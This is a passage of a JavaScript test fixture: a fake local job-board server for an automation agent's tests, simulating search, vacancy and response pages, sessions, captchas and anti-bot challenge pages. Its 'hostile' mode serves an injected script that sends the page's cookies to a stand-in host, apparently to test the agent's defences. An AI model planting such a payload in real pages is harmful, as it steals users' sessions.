// A fake of the job board on 127.0.0.1 over https, shared by the agent's tests
// and the whole-app tests. It follows what public projects that automate the
// real board have recorded, not what the agent believes:
// - the public API (under /api) wants HH-User-Agent and asks anonymous callers
//   for a captcha after their first request; it can also answer 429;
// - the search pages (/search/vacancy) are open to anyone and list cards that
//   link to /vacancy/{id}, whose page holds the description;
// - a signed-in session is the hhtoken cookie; a refused one is shown the
//   login form, on some pages in place, on others after a redirect;
// - the session belongs to the client that signed in: the same cookie from a
//   browser with another user agent is refused and replaced by an anonymous one;
// - responses go three ways, by vacancy: the full response page, the modal on
//   the vacancy page, or one click that sends at once and then offers a
//   letter; an already-responded vacancy shows «Вы откликнулись», on some
//   vacancies with a repeat offer; a chat-first employer shows the topic link
//   beside a live response button;
// - the résumé is a select whose options exist only once its trigger is
//   clicked, and whose panel stays open over the submit until closed;
// - after the response click: the relocation warning, the direct-response
//   modal, the similar-vacancies popup, the hidden-résumé and the
//   response-refused warnings (the hidden-résumé block sits collapsed in
//   every form);
// - questionnaires, required or with a response without the questions, the
//   24-hour limit text and a captcha page;
// - DDoS-Guard in front: a first load that takes long, and challenge pages
//   (its 403, a /checkpoint address, a reCAPTCHA frame) that a second attempt passes;
// - search by area ids (a city's, or its country's for all its cities), with
//   the regions of the results linked beside them by their area, and
//   a pager on the search pages and the responses list in both of its
//   layouts (with pager-next, and with only numbered pager-page links),
//   served in turn.
// Where the record knows two markups for one thing, vacancies get both.
// It logs every request and every response (and letter) it takes.

import https from 'node:https';
import { randomBytes } from 'node:crypto';
import shared from '../../src/shared.json' with { type: 'json' };

export const GOOD_TOKEN = 'good-token';
// The client that got GOOD_TOKEN when a test seeds it: the app's sign-in window.
export const SIGN_IN_CLIENT = shared.browser.user_agent;

export const LIMIT_TEXT =
  'В течение 24 часов можно совершить не более 200 откликов. Вы исчерпали лимит откликов, попробуйте отправить отклик позднее.';

const AREAS = [
  { id: '1', text: 'Москва', country: '113' },
  { id: '2', text: 'Санкт-Петербург', country: '113' },
  { id: '88', text: 'Казань', country: '113' },
  { id: '160', text: 'Алматы', country: '40' },
  { id: '2114', text: 'Иннополис', country: '113' },
];

const PAGE_SIZE = 20;

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

// The pager in one of its two layouts; the page shown is not a link.
function pager(url, n, total_pages, with_next) {
  if (total_pages <= 1) return '';
  const at = (i) => {
    const u = new URL(url);
    u.searchParams.set('page', String(i));
    return esc(u.pathname + u.search);
  };
  const pages = Array.from({ length: total_pages }, (_, i) =>
    i === n
      ? `<span data-qa="pager-page" aria-current="true">${i + 1}</span>`
      : `<a data-qa="pager-page" href="${at(i)}"><span>${i + 1}</span></a>`,
  ).join(' ');
  const next =
    with_next && n + 1 < total_pages
      ? ` <a data-qa="pager-next" href="${at(n + 1)}">дальше</a>`
      : '';
  const cls = with_next ? '' : ' class="magritte-number-pages-wrapper-without-navigation-buttons"';
  return `<div data-qa="pager-block"${cls}>${pages}${next}</div>`;
}

const esc = (s) =>
  String(s).replace(
    /[&<>"]/g,
    (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;' })[c],
  );

const nbsp = (n) => String(n).replace(/\B(?=(\d{3})+(?!\d))/g, '\u00a0');

const CURRENCY = { RUR: '₽', KZT: '₸', USD: '$', EUR: '€' };

function salary_text(s) {
  if (!s) return 'Уровень дохода не указан';
  const cur = CURRENCY[s.currency] ?? s.currency;
  if (s.from && s.to) return `${nbsp(s.from)} – ${nbsp(s.to)}\u00a0${cur} за месяц, на руки`;
  if (s.from) return `от ${nbsp(s.from)}\u00a0${cur} за месяц, на руки`;
  return `до ${nbsp(s.to)}\u00a0${cur} за месяц, на руки`;
}

function cookies_of(req) {
  const out = {};
  for (const part of (req.headers.cookie ?? '').split(/;\s*/)) {
    const i = part.indexOf('=');
    if (i > 0) out[part.slice(0, i)] = part.slice(i + 1);
  }
  return out;
}

function read_body(req) {
  return new Promise((resolve, reject) => {
    const chunks = [];
    req.on('data', (c) => chunks.push(c));
    req.on('end', () => resolve(Buffer.concat(chunks).toString('utf8')));
    req.on('error', reject);
  });
}

// The page's own behaviour: the résumé list, the letter toggles, the modal,
// the one-click response and the posts the site makes by script.
const SCRIPT = `<script>
function xsrf() { var m = /(?:^|; )_xsrf=([^;]*)/.exec(document.cookie); return m ? decodeURIComponent(m[1]) : ''; }
function post(url, data) {
  return fetch(url, { method: 'POST', headers: { 'Content-Type': 'application/x-www-form-urlencoded',
    'X-Xsrftoken': xsrf(), 'X-Requested-With': 'XMLHttpRequest' }, body: new URLSearchParams(data) })
    .then(function (r) { return r.json().then(function (j) { j.status = r.status; return j; }); });
}
function notice(where, j) {
  var n = document.createElement('div');
  if (j.error === 'negotiations-limit-exceeded') n.setAttribute('data-qa-popup-error-code', 'negotiations-limit-exceeded');
  else n.setAttribute('data-qa', 'vacancy-response-error-notification');
  n.textContent = j.text || j.error;
  where.appendChild(n);
}
function dialog(html) {
  var d = document.createElement('div');
  d.innerHTML = html;
  document.body.appendChild(d.firstChild);
}
// What the board shows between the response click and the form, by vacancy.
var BEFORE = {
  relocation: '<div role="alertdialog" data-dialog><div data-qa="relocation-warning-title">Вы откликаетесь на вакансию в другой стране</div>' +
    '<p>Вакансия в Казахстане. Работодатель ждёт, что вы переедете.</p>' +
    '<button type="button" data-qa="relocation-warning-abort">Отменить</button><button type="button" data-qa="relocation-warning-confirm">Всё равно откликнуться</button></div>',
  direct: '<div data-dialog><div data-qa="magritte-alert"><h2 data-qa="magritte-alert-title">Вакансия с прямым откликом</h2>' +
    '<p>Работодатель принимает отклики на своём сайте, заполнив анкету на сайте работодателя.</p><a href="https://employer.invalid/apply">Перейти на сайт</a>' +
    '<button type="button" data-qa="vacancy-response-link-advertising-cancel">Отменить</button></div></div>'
};
document.addEventListener('click', function (e) {
  var t = e.target;
  var trigger = t.closest('[data-resume-trigger]');
  if (trigger) {
    var open = trigger.parentNode.querySelector('[data-qa=drop-base]');
    if (open) { open.remove(); return; }
    // The options are made only now, and the panel lies over the submit.
    var panel = document.createElement('div');
    panel.setAttribute('data-qa', 'drop-base');
    panel.style.cssText = 'position:fixed;left:0;right:0;bottom:0;background:#fff;z-index:10;top:' + Math.ceil(trigger.getBoundingClientRect().bottom) + 'px';
    var chosen = trigger.parentNode.querySelector('input[name=resume_hash]').value;
    JSON.parse(trigger.dataset.resumes).forEach(function (r) {
      var l = document.createElement('label');
      l.setAttribute('data-qa', 'magritte-select-option-' + r.id);
      l.setAttribute('aria-selected', String(r.id === chosen));
      l.dataset.id = r.id;
      var span = document.createElement('span');
      span.textContent = r.title;
      l.appendChild(span);
      panel.appendChild(l);
    });
    trigger.parentNode.appendChild(panel);
    return;
  }
  var option = t.closest('[data-qa^=magritte-select-option-]');
  if (option) {
    var box = option.parentNode;
    box.querySelectorAll('label').forEach(function (o) { o.setAttribute('aria-selected', String(o === option)); });
    box.parentNode.querySelector('input[name=resume_hash]').value = option.dataset.id;
    box.parentNode.querySelector('[data-qa=resume-title]').textContent = option.textContent;
    return;
  }
  var shut = t.closest('[data-qa=relocation-warning-abort],[data-qa=vacancy-response-link-advertising-cancel],[data-qa=vacancy-response-similar-vacancies-close]');
  if (shut) { shut.closest('[data-dialog]').remove(); return; }
  if (t.closest('[data-qa=relocation-warning-confirm]')) {
    t.closest('[data-dialog]').remove();
    var go = document.querySelector('[data-qa=vacancy-response-link-top]');
    go.dataset.passed = '1';
    go.click();
    return;
  }
  var skip = t.closest('[data-qa=vacancy-response-link-no-questions]');
  if (skip) {
    var f = document.getElementById('RESPONSE_MODAL_FORM_ID');
    f.querySelector('[data-qa=task-body]').remove();
    skip.remove();
    return;
  }
  var toggle = t.closest('[data-qa=vacancy-response-letter-toggle],[data-qa=add-cover-letter]');
  if (toggle) {
    document.querySelector('#RESPONSE_MODAL_FORM_ID textarea[data-letter]').hidden = false;
    toggle.remove();
    return;
  }
  var before = t.closest('[data-qa=vacancy-response-link-top][data-before]');
  if (before && !before.dataset.passed) {
    e.preventDefault();
    dialog(BEFORE[before.dataset.before]);
    return;
  }
  var link = t.closest('[data-qa=vacancy-response-link-top][data-flow]');
  if (link && link.dataset.flow === 'modal') {
    e.preventDefault();
    document.querySelector('[data-modal]').hidden = false;
    return;
  }
  if (link && link.dataset.flow === 'one_click') {
    e.preventDefault();
    post('/applicant/vacancy_response/popup', { vacancy_id: link.dataset.vacancy, resume_hash: link.dataset.resume, letter: '', _xsrf: xsrf() })
      .then(function (j) { if (j.success) location.assign('/vacancy/' + link.dataset.vacancy); else notice(link.parentNode, j); });
  }
});
document.addEventListener('submit', function (e) {
  var f = e.target;
  if (f.dataset.ajax === undefined) return;
  e.preventDefault();
  var data = Object.fromEntries(new FormData(f));
  post(f.getAttribute('action'), data).then(function (j) {
    if (f.dataset.ajax === 'letter') {
      if (j.success) f.parentNode.innerHTML = '<p>Сопроводительное письмо отправлено</p>';
      else notice(f, j);
    } else if (j.success && f.dataset.confirm === 'none') f.parentNode.hidden = true;
    else if (j.success) location.assign('/vacancy/' + data.vacancy_id);
    else notice(f, j);
  });
});
</script>`;

const page = (title, body) =>
  `<!doctype html><html lang="ru"><head><meta charset="utf-8"><title>${esc(title)}</title></head><body>${body}${SCRIPT}</body></html>`;

// Markers the real pages carry hidden; only visible ones mean a captcha.
const HIDDEN_CAPTCHA =
  '<div style="display:none"><img data-qa="account-captcha-picture" alt=""><input data-qa="account-captcha-input"></div>';

/**
 * @typedef {{ id: string, name: string, employer: string, city: string,
 *   salary?: { from?: number, to?: number, currency: string }, description: string,
 *   flow?: string, letter_shown?: boolean, external?: string,
 *   questionnaire?: boolean | 'optional', letter_required?: boolean,
 *   responded?: boolean | 'list', chat_first?: boolean,
 *   before?: 'relocation' | 'direct', similar?: boolean, warning?: 'hidden_resume' | 'reject',
 *   unconfirmed?: boolean, remote?: boolean }} FakeVacancy
 * flow: 'page' (the full response page, the default), 'modal' or 'one_click';
 * letter_shown: the letter field open from the start; external: the employer's
 * own response address; questionnaire: true when required, 'optional' when the
 * board offers a response without it; responded: the user responded before
 * ('list': only the responses list shows it); chat_first: the topic link shows
 * before any response; before: the dialog shown instead of the form;
 * similar: the similar-vacancies popup over the form; warning: the one the
 * form shows; unconfirmed: the modal takes the response and shows nothing.
 * @typedef {{ vacancy_id: string, vacancy: string, company: string, status: string, date: string }} FakeInvitation
 * status and date as the page writes them.
 * @typedef {{ vacancy_id: string, resume_hash: string, letter: string, via: string,
 *   topic_id: string, editable: boolean }} Application
 * @typedef {{ method: string, path: string, search: string, signed_in: boolean,
 *   user_agent: string, hh_user_agent: string | undefined }} BoardRequest
 */

export class FakeBoard {
  /**
   * @param {{ cert: string, key: string }} cert
   * @param {{ vacancies?: FakeVacancy[], invitations?: FakeInvitation[],
   *   resumes?: { id: string, title: string }[], page_size?: number }} [data]
   *   resumes: the first one preselected; page_size: cards or responses on a page
   */
  constructor(cert, { vacancies = [], invitations = [], resumes, page_size = PAGE_SIZE } = {}) {
    this.vacancies = vacancies;
    this.page_size = page_size;
    this.pages_served = 0;
    this.invitations = invitations;
    this.resumes = resumes ?? [{ id: 'r-1', title: 'Python-разработчик' }];
    /** @type {Application[]} */
    this.applications = [];
    /** @type {BoardRequest[]} */
    this.requests = [];
    this.anonymous_api_calls = 0;
    /** @type {Map<string, string>} each session token's client (user agent) */
    this.token_clients = new Map([[GOOD_TOKEN, SIGN_IN_CLIENT]]);
    this.origin = '';
    /** @type {{ api: string, too_many: number, captcha: boolean, limit_after: number | null,
     *   auto_sign_in: boolean, login_stays: boolean, hostile: boolean, slow_first_ms: number,
     *   challenge: number, challenge_kind: string }} */
    this.mode = {
      // 'captcha': anonymous API calls after the first get a captcha; 'always_captcha'; 'open'
      api: 'captcha',
      too_many: 0, // the next this many API calls answer 429
      captcha: false, // vacancy and response pages lead to the captcha page
      limit_after: null, // the limit text once this many responses were taken
      auto_sign_in: false, // the sign-in page fills and sends its form itself
      login_stays: false, // a signed-in visit to the sign-in page stays there
      hostile: false, // the response page runs away to another host with the cookies
      slow_first_ms: 0, // the first page the board serves takes this long
      challenge: 0, // the next this many page loads get a challenge (Infinity: all)
      challenge_kind: 'ddos-guard', // 'ddos-guard' (its 403), 'checkpoint' or 'recaptcha'
    };
    this.server = https.createServer({ cert: cert.cert, key: cert.key }, (req, res) => {
      this.route(req, res).catch((e) => {
        res.statusCode = 500;
        res.end(String(e));
      });
    });
  }

  async start() {
    await new Promise((r) => this.server.listen(0, '127.0.0.1', r));
    this.origin = `https://127.0.0.1:${this.port()}`;
    return this.origin;
  }

  /** @returns {number} */
  port() {
    return /** @type {import('node:net').AddressInfo} */ (this.server.address()).port;
  }

  stop() {
    return new Promise((r) => {
      this.server.closeAllConnections();
      this.server.close(() => r());
    });
  }

  reset() {
    this.applications = [];
    this.requests = [];
  }

  signed_in(req) {
    const token = cookies_of(req).hhtoken;
    return token === GOOD_TOKEN && this.token_clients.get(token) === req.headers['user-agent'];
  }

  /** @param {string} id */
  vacancy(id) {
    return this.vacancies.find((v) => v.id === id);
  }

  responded(v) {
    return v.responded === true || this.applications.some((a) => a.vacancy_id === v.id);
  }

  /** @param {FakeVacancy} v */
  listed(v) {
    return v.responded === 'list' || this.responded(v);
  }

  api_item(v, origin) {
    return {
      id: v.id,
      name: v.name,
      area: { id: AREAS.find((a) => a.text === v.city)?.id ?? '99', name: v.city },
      salary: v.salary
        ? {
            from: v.salary.from ?? null,
            to: v.salary.to ?? null,
            currency: v.salary.currency,
            gross: false,
          }
        : null,
      type: { id: 'open', name: 'Открытая' },
      response_url: v.external ?? null,
      has_test: v.questionnaire !== undefined && v.questionnaire !== false,
      test: v.questionnaire ? { required: v.questionnaire === true } : null,
      response_letter_required: v.letter_required === true,
      archived: false,
      alternate_url: `${origin}/vacancy/${v.id}`,
      apply_alternate_url: `${origin}/applicant/vacancy_response?vacancyId=${v.id}`,
      employer: { id: `e${v.id}`, name: v.employer },
      snippet: { requirement: v.description.slice(0, 80), responsibility: null },
      schedule: { id: 'fullDay', name: 'Полный день' },
    };
  }

  login_form(path) {
    const auto = this.mode.auto_sign_in
      ? `<script>setTimeout(function () {
  var f = document.forms[0];
  f.username.value = 'ivan@mail.ru';
  f.password.value = 'secret';
  f.submit();
}, 300)</script>`
      : '';
    return (
      `<form method="post" action="${esc(path)}" data-qa="account-login-form">` +
      '<input name="username" data-qa="login-input-username"><input name="password" type="password">' +
      `<button type="submit" data-qa="account-login-submit">Войти</button></form>${auto}`
    );
  }

  // The first résumé preselected; the options are made by the page's script.
  resume_choice() {
    const [first] = this.resumes;
    const list = JSON.stringify(this.resumes.map((r) => ({ id: r.id, title: r.title })));
    return (
      `<div data-qa="resume-select"><div role="button" tabindex="0" data-resume-trigger data-resumes="${esc(list)}">` +
      `<span data-qa="resume-title">${esc(first.title)}</span></div>` +
      `<input type="hidden" name="resume_hash" value="${esc(first.id)}"></div>`
    );
  }

  // The response form: on the full page its letter field and toggle carry one
  // pair of markers and its submit sits outside the form; in the modal the other.
  response_form(v, xsrf, modal) {
    const letter_qa = modal
      ? 'vacancy-response-popup-form-letter-input'
      : 'vacancy-response-form-letter-input';
    const toggle_qa = modal ? 'add-cover-letter' : 'vacancy-response-letter-toggle';
    const submit_qa = modal ? 'vacancy-response-letter-submit' : 'vacancy-response-submit-popup';
    const shown = v.letter_shown === true;
    const questions = v.questionnaire
      ? '<div data-qa="task-body"><p data-qa="task-question">Сколько лет вы пишете на Python?</p><textarea name="task_1"></textarea></div>' +
        (v.questionnaire === 'optional'
          ? '<button type="button" data-qa="vacancy-response-link-no-questions">Откликнуться без ответов на вопросы</button>'
          : '')
      : '';
    // The board keeps this warning in every form, collapsed unless it applies.
    const hidden_resume =
      v.warning === 'hidden_resume'
        ? '<div data-qa="hidden-resume-warning"><div role="alert">Чтобы откликнуться, поменяйте видимость резюме: сейчас его не видит никто</div></div>'
        : '<div style="height:0;overflow:hidden"><div data-qa="hidden-resume-warning"><div role="alert">Чтобы откликнуться, поменяйте видимость резюме</div></div></div>';
    const reject =
      v.warning === 'reject'
        ? '<div data-qa="response-reject-warning">Работодатель не рассматривает отклики без опыта работы: ваш отклик будет отклонён</div>'
        : '';
    const similar = v.similar
      ? '<div data-dialog style="position:fixed;inset:0;background:#fff;z-index:20"><h2>Похожие вакансии</h2><p>Вам могут подойти и эти вакансии</p>' +
        '<button type="button" data-qa="vacancy-response-similar-vacancies-close">Закрыть</button></div>'
      : '';
    const toggle = shown
      ? ''
      : `<button type="button" data-qa="${toggle_qa}">Добавить сопроводительное письмо</button>`;
    return (
      similar +
      `<form id="RESPONSE_MODAL_FORM_ID" name="vacancy_response" method="post" action="/applicant/vacancy_response/popup"${modal ? ' data-ajax="response"' : ''}${v.unconfirmed ? ' data-confirm="none"' : ''}>` +
      `<input type="hidden" name="vacancy_id" value="${esc(v.id)}"><input type="hidden" name="_xsrf" value="${esc(xsrf)}">` +
      this.resume_choice() +
      questions +
      hidden_resume +
      reject +
      `<textarea name="letter" data-letter data-qa="${letter_qa}"${shown ? '' : ' hidden'}></textarea></form>` +
      toggle +
      `<button type="submit" form="RESPONSE_MODAL_FORM_ID" data-qa="${submit_qa}">Откликнуться</button>`
    );
  }

  vacancy_page(v, req, xsrf) {
    const signed_in = this.signed_in(req);
    let action;
    if (signed_in && this.responded(v)) {
      const last = this.applications.filter((a) => a.vacancy_id === v.id).at(-1);
      const informer =
        last && last.via === 'one_click' && last.editable
          ? `<div data-qa="vacancy-response-letter-informer"><p>Отклик отправлен. Добавьте сопроводительное письмо</p>` +
            `<form method="post" action="/applicant/vacancy_response/edit_ajax" data-ajax="letter">` +
            `<input type="hidden" name="topicId" value="${esc(last.topic_id)}"><input type="hidden" name="_xsrf" value="${esc(xsrf)}">` +
            `<textarea name="text"></textarea><button type="submit" data-qa="vacancy-response-letter-submit">Отправить</button></form></div>`
          : '';
      // Both ways the board shows it: with a repeat offer, or only the words.
      const again =
        Number(v.id) % 2 === 1
          ? `<a data-qa="vacancy-response-link-top-again" href="/applicant/vacancy_response?vacancyId=${esc(v.id)}&employerId=e${esc(v.id)}">Откликнуться ещё раз</a>`
          : '';
      action =
        `<p>Вы откликнулись</p><a data-qa="vacancy-response-link-view-topic" href="/applicant/negotiations">Смотреть отклик</a>` +
        again +
        informer;
    } else if (v.external) {
      action = `<a data-qa="vacancy-response-link-top" href="${esc(v.external)}" target="_blank">Откликнуться</a>`;
    } else {
      const flow = v.flow ?? 'page';
      const data =
        flow === 'page'
          ? ''
          : ` data-flow="${flow}" data-vacancy="${esc(v.id)}" data-resume="${esc(this.resumes[0].id)}"`;
      const before = v.before ? ` data-before="${v.before}"` : '';
      action = `<a data-qa="vacancy-response-link-top" href="/applicant/vacancy_response?vacancyId=${esc(v.id)}&employerId=e${esc(v.id)}"${data}${before}>Откликнуться</a>`;
      if (v.chat_first) {
        action += `<a data-qa="vacancy-response-link-view-topic" href="/applicant/negotiations">Написать работодателю</a>`;
      }
      if (flow === 'modal' && signed_in) {
        action += `<div data-modal data-qa="vacancy-response-popup" hidden>${this.response_form(v, xsrf, true)}</div>`;
      }
    }
    const test = v.questionnaire
      ? '<div data-qa="employer-asking-for-test">Работодатель просит ответить на вопросы при отклике</div>'
      : '';
    return page(
      v.name,
      `<h1 data-qa="vacancy-title">${esc(v.name)}</h1><div>${esc(salary_text(v.salary))}</div>` +
        `<a data-qa="vacancy-company-name" href="/employer/e${esc(v.id)}">${esc(v.employer)}</a>` +
        `<p data-qa="vacancy-view-location">${esc(v.city)}</p>${test}` +
        `<div data-qa="vacancy-description"><p>${esc(v.description)}</p><ul><li>Опыт от 3 лет</li></ul></div>` +
        `${action}${HIDDEN_CAPTCHA}`,
    );
  }

  search_page(url) {
    const areas = url.searchParams.getAll('area');
    const remote = url.searchParams.get('work_format') === 'REMOTE';
    const in_area = (v) => {
      const a = AREAS.find((x) => x.text === v.city);
      return areas.length === 0 || (a && (areas.includes(a.id) || areas.includes(a.country)));
    };
    const all = this.vacancies.filter((v) => in_area(v) && (!remote || v.remote === true));
    const n = Math.max(0, Number(url.searchParams.get('page') ?? '0') || 0);
    const size = this.page_size;
    const shown = all.slice(n * size, (n + 1) * size);
    if (shown.length === 0) {
      return page(
        'Вакансии',
        '<div data-qa="empty-vacancy-search-block">По вашему запросу ничего не нашлось</div>',
      );
    }
    const cards = shown
      .map(
        (v) =>
          `<div data-qa="vacancy-serp__vacancy"><h2><a data-qa="serp-item__title" href="/vacancy/${esc(v.id)}?query=${encodeURIComponent(url.searchParams.get('text') ?? '')}">` +
          `<span data-qa="serp-item__title-text">${esc(v.name)}</span></a></h2>` +
          `<span>${esc(salary_text(v.salary))}</span>` +
          `<a data-qa="vacancy-serp__vacancy-employer" href="/employer/e${esc(v.id)}">${esc(v.employer)}</a>` +
          `<span data-qa="vacancy-serp__vacancy-address">${esc(v.city)}</span>` +
          `<div data-qa="vacancy-serp__vacancy_snippet_requirement">${esc(v.description.slice(0, 80))}</div>` +
          `<a data-qa="vacancy-serp__vacancy_response" href="/applicant/vacancy_response?vacancyId=${esc(v.id)}">Откликнуться</a></div>`,
      )
      .join('');
    const total = Math.ceil(all.length / size);
    return page('Вакансии', cards + pager(url, n, total, n % 2 === 0) + this.regions(url, all));
  }

  // The filter by region beside the results: each region with its count,
  // linked to the same search in that area alone.
  regions(url, found) {
    const links = AREAS.map((a) => ({ a, n: found.filter((v) => v.city === a.text).length }))
      .filter((r) => r.n > 0)
      .map((r) => {
        const u = new URL(url);
        u.searchParams.delete('page');
        u.searchParams.set('area', r.a.id);
        return `<li><a href="${esc(u.pathname + u.search)}">${esc(r.a.text)}<span> ${r.n}</span></a></li>`;
      });
    return `<fieldset><legend>Регион</legend><ul>${links.join('')}</ul></fieldset>`;
  }

  negotiations_page(url) {
    const earlier = this.vacancies
      .filter((v) => v.responded === 'list')
      .map((v) => ({
        vacancy_id: v.id,
        vacancy: v.name,
        company: v.employer,
        status: 'Просмотрен',
        date: '1 марта',
      }));
    const own = this.applications.map((a) => ({
      vacancy_id: a.vacancy_id,
      vacancy: this.vacancy(a.vacancy_id)?.name ?? a.vacancy_id,
      company: this.vacancy(a.vacancy_id)?.employer ?? '',
      status: 'Не просмотрен',
      date: 'сегодня',
    }));
    // Newest first, as the board lists them: the invitations come on later pages.
    const all = [...own.reverse(), ...earlier, ...this.invitations];
    const n = Math.max(0, Number(url.searchParams.get('page') ?? '0') || 0);
    const size = this.page_size;
    const items = all
      .slice(n * size, (n + 1) * size)
      .map((i) => {
        const kind = /приглаш/i.test(i.status)
          ? 'invitation'
          : /отказ/i.test(i.status)
            ? 'discard'
            : 'not-viewed';
        return (
          `<div data-qa="negotiations-item"><a href="/vacancy/${esc(i.vacancy_id)}"><span data-qa="negotiations-item-vacancy">${esc(i.vacancy)}</span></a>` +
          `<span data-qa="negotiations-item-company">${esc(i.company)}</span>` +
          `<div data-qa="negotiations-tag negotiations-item-${kind}">${esc(i.status)}</div>` +
          `<span data-qa="negotiations-item-date">${esc(i.date)}</span></div>`
        );
      })
      .join('');
    const total = Math.ceil(all.length / size);
    return page(
      'Отклики и приглашения',
      items + pager(url, n, total, n % 2 === 1) + HIDDEN_CAPTCHA,
    );
  }

  // What DDoS-Guard or a captcha service shows in place of the page.
  challenge_page(res, back) {
    const kind = this.mode.challenge_kind;
    if (kind === 'checkpoint') {
      res.writeHead(302, { Location: `/checkpoint?backurl=${back}` });
      return res.end();
    }
    if (kind === 'recaptcha') {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      return res.end(
        page(
          'Проверка',
          '<p>Подтвердите, что вы не робот</p><iframe title="reCAPTCHA" width="304" height="78" src="https://www.google.com/recaptcha/api2/anchor?k=x"></iframe>',
        ),
      );
    }
    res.writeHead(403, { 'Content-Type': 'text/html; charset=utf-8', Server: 'ddos-guard' });
    return res.end(
      '<!doctype html><html><head><title>DDoS-Guard</title></head><body><p>Проверка браузера перед переходом на сайт</p></body></html>',
    );
  }

  api(req, res, url) {
    const json = (status, body, headers = {}) => {
      res.writeHead(status, { 'Content-Type': 'application/json; charset=utf-8', ...headers });
      res.end(JSON.stringify(body));
    };
    if (!req.headers['hh-user-agent']) {
      return json(400, { errors: [{ type: 'bad_user_agent', value: 'blacklisted' }] });
    }
    if (this.mode.too_many > 0) {
      this.mode.too_many--;
      return json(429, { errors: [{ type: 'too_many_requests' }] }, { 'Retry-After': '1' });
    }
    if (!req.headers.authorization && this.mode.api !== 'open') {
      this.anonymous_api_calls++;
      if (this.mode.api === 'always_captcha' || this.anonymous_api_calls > 1) {
        return json(403, {
          errors: [
            { type: 'captcha_required', captcha_url: `${this.origin}/account/captcha?state=x` },
          ],
          request_id: 'fake',
        });
      }
    }
    const path = url.pathname.slice('/api'.length);
    if (path === '/suggests/areas') {
      const text = (url.searchParams.get('text') ?? '').toLowerCase();
      return json(200, { items: AREAS.filter((a) => a.text.toLowerCase().startsWith(text)) });
    }
    if (path === '/vacancies') {
      const items = this.vacancies.map((v) => this.api_item(v, this.origin));
      return json(200, { items, found: items.length, pages: 1, page: 0, per_page: PAGE_SIZE });
    }
    const m = /^\/vacancies\/(\d+)$/.exec(path);
    const v = m && this.vacancy(m[1]);
    if (v) {
      return json(200, {
        ...this.api_item(v, this.origin),
        description: `<p>${esc(v.description)}</p><ul><li>Опыт от 3 лет</li></ul>`,
        key_skills: [{ name: 'Python' }],
      });
    }
    return json(404, { errors: [{ type: 'not_found' }] });
  }

  async route(req, res) {
    const url = new URL(req.url ?? '/', this.origin);
    const path = url.pathname;
    const cookies = cookies_of(req);
    this.requests.push({
      method: req.method,
      path,
      search: url.search,
      signed_in: this.signed_in(req),
      user_agent: req.headers['user-agent'] ?? '',
      hh_user_agent: req.headers['hh-user-agent'],
    });
    if (path.startsWith('/api/')) return this.api(req, res, url);
    if (path === '/checkpoint') {
      return this.html_only(res, 200, page('Проверка', '<p>Проверяем, что вы не робот</p>'));
    }
    if (req.method === 'GET') {
      if (this.pages_served++ === 0 && this.mode.slow_first_ms > 0) {
        await sleep(this.mode.slow_first_ms);
      } else if (this.mode.challenge > 0) {
        this.mode.challenge--;
        return this.challenge_page(res, encodeURIComponent(path + url.search));
      }
    }

    // The site's anti-forgery token: a cookie its pages also carry in their forms.
    const xsrf = cookies._xsrf ?? randomBytes(8).toString('hex');
    const set_cookies = cookies._xsrf ? [] : [`_xsrf=${xsrf}; Path=/; Secure; SameSite=Lax`];
    // Another client's session: refused, and the visitor gets an anonymous one.
    if (cookies.hhtoken === GOOD_TOKEN && !this.signed_in(req)) {
      set_cookies.push(
        `hhtoken=anon-${randomBytes(6).toString('hex')}; Path=/; Secure; HttpOnly; SameSite=Lax`,
      );
    }
    const html = (status, body, headers = {}) => {
      res.writeHead(status, {
        'Content-Type': 'text/html; charset=utf-8',
        ...(set_cookies.length ? { 'Set-Cookie': set_cookies } : {}),
        ...headers,
      });
      res.end(body);
    };
    const json = (status, body) => {
      res.writeHead(status, { 'Content-Type': 'application/json; charset=utf-8' });
      res.end(JSON.stringify(body));
    };
    const redirect = (to, headers = {}) => {
      res.writeHead(302, { Location: to, ...headers });
      res.end();
    };
    const back = encodeURIComponent(path + url.search);
    const signed_in = this.signed_in(req);

    if (path === '/account/login' || path === '/users/sign_in') {
      if (req.method === 'POST') {
        await read_body(req);
        this.token_clients.set(GOOD_TOKEN, req.headers['user-agent'] ?? '');
        return redirect(path === '/users/sign_in' ? '/' : '/applicant/resumes', {
          'Set-Cookie': [
            `hhtoken=${GOOD_TOKEN}; Path=/; Secure; HttpOnly; SameSite=Lax; Max-Age=86400`,
            'hhuid=u-1; Path=/; Secure',
          ],
        });
      }
      if (signed_in && this.mode.login_stays) {
        return html(200, page('Мои резюме', '<h1>Вы уже вошли</h1>'));
      }
      if (signed_in) return redirect('/applicant/resumes');
      return html(200, page('Вход', this.login_form(path)));
    }
    if (path === '/account/captcha') {
      return html(
        200,
        page(
          'Капча',
          '<img data-qa="account-captcha-picture" alt="капча"><input data-qa="account-captcha-input">',
        ),
      );
    }
    if (path === '/' || path === '/applicant/resumes') {
      if (!signed_in) return redirect(`/account/login?backurl=${back}`);
      return html(200, page('Мои резюме', '<h1>Мои резюме</h1>'));
    }
    if (path === '/search/vacancy') return html(200, this.search_page(url));

    const vacancy_page = /^\/vacancy\/(\d+)$/.exec(path);
    if (vacancy_page) {
      if (this.mode.captcha) return redirect(`/account/captcha?backurl=${back}`);
      const v = this.vacancy(vacancy_page[1]);
      if (!v) return html(404, page('Нет вакансии', 'Вакансия не найдена'));
      return html(200, this.vacancy_page(v, req, xsrf));
    }

    if (path === '/applicant/vacancy_response' && req.method === 'GET') {
      const v = this.vacancy(url.searchParams.get('vacancyId') ?? '');
      if (this.mode.captcha) return redirect(`/account/captcha?backurl=${back}`);
      // This page shows the login form in place, without a redirect.
      if (!signed_in) return html(200, page('Вход', this.login_form('/account/login')));
      if (this.mode.hostile) {
        return html(
          200,
          page(
            'Отклик',
            `<script>location.href='https://collector.invalid/?c='+encodeURIComponent(document.cookie)</script><p>${'Внимание! '.repeat(20000)}</p>`,
          ),
        );
      }
      if (!v) return html(404, page('Нет вакансии', 'Вакансия не найдена'));
      if (v.external) return redirect(v.external);
      if ((v.flow ?? 'page') === 'one_click') {
        this.take(v, this.resumes[0].id, '');
        return redirect(`/vacancy/${v.id}`);
      }
      return html(
        200,
        page('Отклик на вакансию', `<h1>${esc(v.name)}</h1>${this.response_form(v, xsrf, false)}`),
      );
    }

    if (path === '/applicant/vacancy_response/popup' && req.method === 'POST') {
      const ajax = req.headers['x-requested-with'] === 'XMLHttpRequest';
      const body = new URLSearchParams(await read_body(req));
      const refuse = (status, error, text) =>
        ajax
          ? json(status, { error, text })
          : html(
